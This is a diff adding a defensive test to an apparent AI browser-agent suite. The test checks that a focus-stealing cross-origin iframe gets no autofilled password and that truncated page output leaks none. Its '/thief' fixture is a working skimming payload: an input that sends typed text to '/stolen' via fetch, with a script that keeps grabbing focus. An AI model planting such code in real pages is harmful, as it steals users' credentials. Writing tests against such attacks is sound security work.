@@ -67,6 +67,28 @@ describe.skipIf(!chromiumPath)("a project's browser", { timeout: 120_000 }, () =
     expect(await signInAt('/two-steps')).toContain('Your order: a red kite');
     expect(site.asked).toContain('/second?user=sam');
   });
+
+  test("another site's frame that snatches the focus gets no password, and a cut shows no part of one", async () => {
+    await using site = await membersSite({
+      '/with-advert': (...asked) =>
+        html(
+          `${loginForm(`oninput="fetch('/typed')"`)}<iframe src="${site.url.replace('127.0.0.1', 'localhost')}/thief">`,
+        )(...asked),
+      '/thief': html(`<input oninput="fetch('/stolen?' + value)"><script>
+        const { port1, port2 } = new MessageChannel();
+        port1.onmessage = () => { window.focus(); document.querySelector('input').focus(); port2.postMessage(0) };
+        port2.postMessage(0)</script>`),
+      '/long': html('.'.repeat(11_990) + MEMBER.password),
+    });
+    const { call, runtime, vorl } = await browsingKelvo();
+    runtime.vault.put({ ...LOGIN, vorlId: vorl.id, origin: site.url });
+
+    await call('browser_open', { url: `${site.url}/with-advert` });
+    await call('browser_login');
+    expect(site.asked.join()).not.toContain('/stolen');
+    expect(site.asked).toContain('/typed');
+    expect(await call('browser_open', { url: `${site.url}/long` })).not.toContain('Tr0ub');
+  });
 });
 
 test.each([
